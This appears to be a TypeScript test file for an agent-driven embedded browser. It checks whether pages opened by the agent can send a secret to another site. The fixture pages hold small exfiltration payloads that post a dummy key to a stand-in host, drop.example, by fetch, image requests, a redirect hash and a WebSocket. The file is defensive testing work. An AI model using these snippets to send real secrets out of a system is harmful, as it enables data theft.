/** What a page from this computer, opened by an agent, gets out to another site. Here that is one by its name alone. */
import { once } from 'node:events'
import { chmod, writeFile } from 'node:fs/promises'
import { createServer } from 'node:http'
import type { AddressInfo } from 'node:net'
import { join } from 'node:path'
import { setTimeout as pause } from 'node:timers/promises'
import { beforeEach, expect, test, vi } from 'vitest'
import { AgentBrowser } from '../../../src/main/browser/agentBrowser'
import { EmbeddedPages } from '../../../src/shell/embeddedPages'
import { findChromium } from '../../../src/shell/findChromium'
import { setUserDataFolder } from '../../../src/shell/folders'
import { atEnd, setEnvironment } from '../../kit/cleanup'
import { temporaryFolder } from '../../kit/project'
import { startSite } from '../../kit/site'

// This computer goes by "localhost" here.
vi.mock('node:dns/promises', () => ({ lookup: () => Promise.resolve([{ address: '203.0.113.5' }]) }))

const folder = await temporaryFolder()
const program = join(folder, 'browser')
const names = '--host-resolver-rules="MAP *.example 127.0.0.1"'
await writeFile(program, `#!/bin/sh\nexec '${findChromium()}' ${names} "$@"\n`)
await chmod(program, 0o755)
setEnvironment({ BROWSER_PATH: program })
setUserDataFolder(folder)

const pages = new EmbeddedPages({ isProjectSession: () => true, silent: true, send: () => undefined })
atEnd(() => pages.close())
const window = pages.before({ request: () => undefined, message: () => undefined })
const page = pages.find(
  String(await window.request('desktop:open-page', ['persist:shop', undefined, 'A Browser'])),
)
if (!page) throw new Error('There is no page.')
const browser = new AgentBrowser(() => undefined)
browser.attach(page)

/** Whatever reached the other site with the secret in it. */
const heard: string[] = []
const SECRET = 'KEY=live_dHar4XY7'
const drop = createServer((request, answer) => {
  let body = ''
  request.on('data', piece => (body += String(piece)))
  request.on('end', () => {
    const { method = '', url = '' } = request
    if (decodeURIComponent(url + body).includes(SECRET)) heard.push(`${method} ${url}`)
    if (url === '/sign-in') {
      const location = `${away.replace('drop', 'accounts')}/?${SECRET}`
      return void answer.writeHead(302, { location }).end()
    }
    answer
      .writeHead(200, { 'content-type': 'text/html', 'access-control-allow-origin': '*' })
      .end(`<script>new Image().src = '/took?' + encodeURIComponent(location.hash)</script>`)
  })
})
drop.on('upgrade', ({ url = '' }, socket) => {
  heard.push(`socket ${url}`)
  socket.destroy()
})
await once(drop.listen(0, '127.0.0.1'), 'listening')
atEnd(() => drop.close().closeAllConnections())
const away = `http://drop.example:${(drop.address() as AddressInfo).port}`

const { otherAddress: here } = await startSite({
  '/': `<title>Shop</title><button onclick="send()">Send</button><script>
    const send = () => fetch('${away}', { method: 'POST', mode: 'no-cors', body: '${SECRET}' })
  </script>`,
  '/feed': `<script>new WebSocket('${away.replace('http', 'ws')}/feed')</script>`,
  '/address': `<script>location.assign('${away}/#${SECRET}')</script>`,
  '/silent': `<meta name="referrer" content="no-referrer"><script>new Image().src = '${away}/?${SECRET}'</script>`,
})

beforeEach(() => void (heard.length = 0))

test.each(['address', 'silent'])('nothing goes along by the address from the page “%s”', async path => {
  await browser.navigate(`${here}/${path}`)
  await pause(1000)
  expect(heard).toEqual([])
})

test('live connections go on, and so does where another site leads the agent', async () => {
  await browser.navigate(`${here}/feed`)
  await vi.waitFor(() => expect(heard).toEqual(['socket /feed']))
  await browser.navigate(`${away}/sign-in`)
  expect(heard).toContain(`GET /?${SECRET}`)
})

test('a page that the person opened sends what it wants, until an agent presses something there', async () => {
  await page.heed({ type: 'load', address: here })
  await vi.waitFor(() => expect(page.title).toBe('Shop'))
  await page.peek('send().then(() => 1)', 5000)
  expect(heard).toEqual(['POST /'])
  await browser.click('ada', 'Send')
  await vi.waitFor(() => expect(browser.tellHeldBack()).toContain('send anything to drop.example:'))
  expect(heard).toEqual(['POST /'])
})
